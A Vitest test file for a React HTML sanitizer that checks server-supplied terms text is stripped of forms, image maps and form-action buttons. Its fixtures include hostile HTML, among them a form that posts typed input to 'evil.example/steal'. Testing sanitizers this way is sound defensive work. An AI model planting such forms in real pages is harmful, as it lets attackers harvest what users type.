import { describe, expect, it } from 'vitest';
import { render } from '@testing-library/react';
import { ServerHtml, sanitizeServerHtml } from './server_html';

describe('server HTML', () => {
  it.each([
    [
      'a form with its controls',
      '<form action="https://evil.example/steal" method="post"><input name="p"><textarea></textarea><select><option>1</option></select><button type="submit">提交</button></form>',
      'form, input, textarea, select, option, button',
    ],
    [
      'an image map and its areas',
      '<img src="a.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,9,9" href="https://evil.example/"></map>',
      'map, area, [usemap]',
    ],
    [
      'a lone button with a form action',
      '<button formaction="https://evil.example/">去</button>',
      'button',
    ],
  ])('%s is removed', (_c, html, gone) => {
    const box = document.createElement('div');
    box.innerHTML = sanitizeServerHtml('<p>条款</p>' + html);
    expect(box.querySelectorAll(gone)).toHaveLength(0);
    expect(box.querySelector('p')?.textContent).toBe('条款');
  });

  it('keeps the text of links and formatting, and a tap on a link goes nowhere', () => {
    const { container } = render(
      <ServerHtml
        html={'<h3>一、账号</h3><p><b>粗体</b> <a href="https://a.example/x">详见</a></p>'}
      />,
    );
    const link = container.querySelector('a')!;
    expect(container.querySelector('h3')?.textContent).toBe('一、账号');
    const tap = new MouseEvent('click', { bubbles: true, cancelable: true });
    link.dispatchEvent(tap);
    expect(tap.defaultPrevented).toBe(true);
  });
});
